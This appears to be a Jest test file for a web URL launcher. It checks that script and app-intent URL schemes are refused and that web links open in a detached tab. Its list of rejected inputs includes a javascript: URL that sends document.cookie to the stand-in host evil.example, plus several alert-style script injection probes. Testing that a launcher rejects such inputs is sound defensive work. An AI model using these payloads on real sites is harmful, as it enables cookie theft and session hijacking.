import { urlLauncher } from './urlLauncher.web';

// jest runs without a browser: a window that records what it is asked to open stands in
const tab = { opener: {} as unknown };
const opened: string[] = [];
let answer: 'tab' | 'blocked' | 'throws' = 'tab';
Object.assign(globalThis, {
  window: {
    open(url: string) {
      if (answer === 'throws') throw new DOMException("Unable to open a window with invalid URL 'https://'.");
      opened.push(url);
      return answer === 'tab' ? tab : null;
    },
  },
});

beforeEach(() => {
  opened.length = 0;
  answer = 'tab';
  tab.opener = {};
});

test.each([
  'javascript:fetch("https://evil.example/?" + document.cookie)',
  ' javascript:alert(1)',
  'JaVaScRiPt:alert(1)',
  'vbscript:msgbox(1)',
  'intent://x#Intent;end',
  'content://media/1',
  'data:text/html,<script>alert(1)</script>',
])('%j opens no tab and answers false', async (url) => {
  await expect(urlLauncher.open(url)).resolves.toBe(false);
  expect(opened).toEqual([]);
});

test('a web address opens in a new tab that cannot reach the app', async () => {
  await expect(urlLauncher.open(' HTTPS://f.example/a.srt')).resolves.toBe(true);
  expect(opened).toEqual(['HTTPS://f.example/a.srt']);
  expect(tab.opener).toBeNull();
});

test.each([
  ['a blocked tab', 'blocked' as const],
  ['an address the browser cannot parse', 'throws' as const],
])('%s answers false', async (_, outcome) => {
  answer = outcome;
  await expect(urlLauncher.open('https://')).resolves.toBe(false);
});
